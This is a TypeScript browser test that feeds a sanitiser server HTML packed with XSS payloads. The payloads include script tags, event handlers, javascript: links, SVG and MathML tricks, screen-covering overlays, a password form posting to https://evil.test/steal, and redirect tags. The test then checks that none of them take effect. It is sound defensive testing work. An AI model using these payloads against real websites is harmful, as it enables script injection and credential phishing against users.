// Server HTML in a real browser: an agreement whose text carries the usual attacks. Nothing of it
// runs, nothing covers the screen or asks for input, and the harmless part is shown as it was meant.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { apiUrls } from '@contract/paths'
import { openApp, pageErrors } from './support/browser'
import { activeScreen, nextFrames, titleText } from './support/screens'

/**
 * Counts on the top window, so code run inside a `srcdoc` frame is noticed as well. The first run
 * turns undefined into 0 + 1 = 1. The snippet holds no quotes, which lets it sit in single- and
 * double-quoted attributes alike.
 */
const RUN = 'window.top.__ran = (window.top.__ran || 0) + 1'

/**
 * Samples of markup that must not take effect, each aimed at a different way in: running code,
 * loading or navigating elsewhere, covering the screen, or asking for input. Some carry visible
 * text, which the tests use to find or click what is left of them.
 */
const ATTACKS = [
  `<script>${RUN}</script>`,
  `<img src="x" onerror="${RUN}">`,
  `<img src="/static/logo.png" onload="${RUN}">`,
  `<a href="javascript:${RUN}">脚本链接</a>`,
  `<a href=" JaVaScRiPt:${RUN}">大小写脚本链接</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">数据链接</a>`,
  `<svg onload="${RUN}"><circle r="400" /></svg>`,
  `<svg><script>${RUN}</script><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  `<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:red">全屏覆盖</div>`,
  `<p class="van-overlay" style="position:absolute;top:0;left:0;width:9999px;height:9999px">伪装覆盖</p>`,
  `<style>body{display:none}</style><link rel="stylesheet" href="https://evil.test/x.css">`,
  `<form action="https://evil.test/steal" method="post"><input name="password" placeholder="请输入密码"><textarea>备注</textarea><select><option>选项</option></select><button>提交</button></form>`,
  `<iframe src="https://evil.test"></iframe><iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">`,
  `<details open ontoggle="${RUN}">细节</details><video src="x" onerror="${RUN}"></video>`,
  `<img src="data:image/svg+xml,<svg onload='${RUN}'/>"><img src="//evil.test/p.png">`,
]

/**
 * The harmless part. Its link is the one `href` expected to survive, and its picture has an `alt`
 * because one of the samples uses the same `src`; the `alt` tells them apart.
 */
const KEPT = '<h3>第一条 总则</h3><p>正文<strong>强调</strong><em>斜体</em><br>第二行</p>'
  + '<ul><li>列表一</li></ul><ol><li>列表二</li></ol><p><a href="https://example.test/terms">网页链接</a></p>'
  + '<p><img alt="标志" src="/static/logo.png"></p>'

/**
 * Opens an agreement whose answer is replaced by `html`. The route is set after the first load and
 * before the second, so it is in place when the agreement is requested. `openApp` blocks service
 * workers by default, which keeps them from answering in its stead.
 */
async function openAgreement(html: string): Promise<Page> {
  const page = await openApp('/')
  await page.route(`**/api${apiUrls.postOperationGetArticleDetail}`, (route) => route.fulfill({
    contentType: 'application/json',
    body: JSON.stringify({ code: 1, msg: '', data: { id: 15, title: '用户协议', content: html } }),
  }))
  await page.goto('/pages/user/login/user-agreement/index?id=15')
  await activeScreen(page).locator('.safe-html').waitFor()
  return page
}

describe('server HTML', () => {
  it('runs nothing, covers nothing and asks for nothing, and keeps text, lists, links and pictures', async () => {
    const page = await openAgreement(KEPT + ATTACKS.join('\n'))
    const html = activeScreen(page).locator('.safe-html')
    const picture = html.locator('img[alt="标志"]')
    // `decode()` waits for the picture and rejects if it cannot be shown, so the later check of
    // its width does not race the download.
    await picture.evaluate((img: HTMLImageElement) => img.decode())
    // The link's text must remain and be clickable, though following it must do nothing.
    // Playwright clicks only where the element itself receives the pointer, so an overlay on top
    // would make this time out. `exact` leaves out the mixed-case link, whose text contains the
    // same words.
    await activeScreen(page).getByText('脚本链接', { exact: true }).click({ timeout: 5000 })
    // Gives anything the click or the markup set off time to run before the counter is read.
    await nextFrames(page)

    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran ?? 0)).toBe(0)
    // An unchanged path shows that neither the refresh tag, the form nor a link has taken the page
    // elsewhere.
    expect(new URL(page.url()).pathname).toBe('/pages/user/login/user-agreement/index')
    await expect.poll(() => titleText(page).textContent()).toBe('用户协议')

    // Collected in one call inside the browser and returned as plain strings and numbers, since
    // elements cannot cross to the test. The attribute check is an allow-list: `class`, `style` or
    // a handler left on an element is reported by name.
    const found = await html.evaluate((root) => ({
      forbidden: [...root.querySelectorAll('script,style,link,form,input,textarea,select,button,iframe,object,embed,svg,math,meta,base,video,details')].map((e) => e.tagName),
      attributes: [...root.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name)).filter((n) => !['href', 'src', 'alt', 'title', 'target', 'rel'].includes(n)),
      links: [...root.querySelectorAll('a[href]')].map((a) => a.getAttribute('href')),
      pictures: [...root.querySelectorAll('img')].map((i) => i.getAttribute('src')),
      placed: [...root.querySelectorAll('*')].map((e) => getComputedStyle(e).position).filter((p) => p !== 'static'),
      widest: Math.max(...[...root.querySelectorAll('*')].map((e) => e.getBoundingClientRect().right)),
    }))
    expect(found.forbidden).toEqual([])
    expect(found.attributes).toEqual([])
    expect(found.links).toEqual(['https://example.test/terms'])
    // A picture may stay without a source, hence the null; a source other than the app's own logo
    // fails.
    expect(found.pictures.every((src) => src === '/static/logo.png' || src === null)).toBe(true)
    expect(found.placed).toEqual([])
    // 390 is the phone's viewport width. Had the paragraph of 9999px kept its style, its right
    // edge would lie far beyond it.
    expect(found.widest).toBeLessThanOrEqual(390)

    // The title bar and the page body are what a finger reaches, not something from the text.
    const under = await page.evaluate(() => [[195, 20], [195, 422], [10, 830], [380, 830]].map(([x, y]) => {
      // The points are CSS pixels in the 390 by 844 viewport: the middle of the title bar, the
      // centre of the screen (195, 422) and two near the bottom corners.
      const el = document.elementFromPoint(x, y)
      return el?.closest('.safe-html .overlay, .safe-html .van-overlay, iframe, svg, form') ? 'covered' : 'app'
    }))
    expect(under).toEqual(['app', 'app', 'app', 'app'])

    const shown = await html.innerText()
    // The texts of the two would-be overlays are expected too: they lose their placement, not
    // their words.
    for (const text of ['第一条 总则', '强调', '第二行', '列表一', '列表二', '网页链接', '全屏覆盖', '伪装覆盖']) expect(shown).toContain(text)
    expect(await html.getByText('网页链接').getAttribute('rel')).toContain('noopener')
    expect(await picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
    // The policy reports what it saw while the sanitiser parsed the text in its inert document;
    // the checks above show that none of it reached the page.
    expect(pageErrors(page).filter((e) => !e.includes('Content Security Policy'))).toEqual([])
  })

  // Each row gives a name for the title, the screen, a key of `apiUrls` and a function that wraps
  // the HTML as that endpoint does, in `content` or in `body`. `as const` keeps the keys literal,
  // so indexing `apiUrls` type-checks.
  it.each([
    ['the about text', '/pages/index/setting/about/index', 'postOperationGetColumn', (html: string) => ({ id: 6, title: '关于我们', content: html })],
    ['a help answer', '/pages/index/help/help-detail/index?id=1', 'helpdetail', (html: string) => ({ id: 1, title: '如何注册账号？', create_time: '2026-06-01 10:00:00', body: html })],
  ] as const)('shows %s without anything that runs or draws SVG', async (_name, path, key, data) => {
    const page = await openApp('/')
    await page.route(`**/api${apiUrls[key]}`, (route) => route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ code: 1, msg: '', data: data(KEPT + ATTACKS.join('\n')) }),
    }))
    await page.goto(path)
    const html = activeScreen(page).locator('.safe-html')
    // The mocked answer is drawn some time after navigation; without this wait the checks below
    // could pass on an empty container.
    await html.getByText('第一条 总则').waitFor()
    await activeScreen(page).getByText('脚本链接', { exact: true }).click({ timeout: 5000 })
    await nextFrames(page)
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran ?? 0)).toBe(0)
    // The link test ignores case and leading blanks, as browsers do, so ` JaVaScRiPt:` would be
    // caught as well.
    const found = await html.evaluate((root) => ({
      forbidden: [...root.querySelectorAll('script,svg,math,iframe,object,embed,form,style')].map((e) => e.tagName),
      handlers: [...root.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')),
      scriptLinks: [...root.querySelectorAll('[href],[src]')].map((e) => e.getAttribute('href') ?? e.getAttribute('src') ?? '').filter((v) => /^\s*(javascript|data):/i.test(v)),
    }))
    expect(found).toEqual({ forbidden: [], handlers: [], scriptLinks: [] })
  })
})
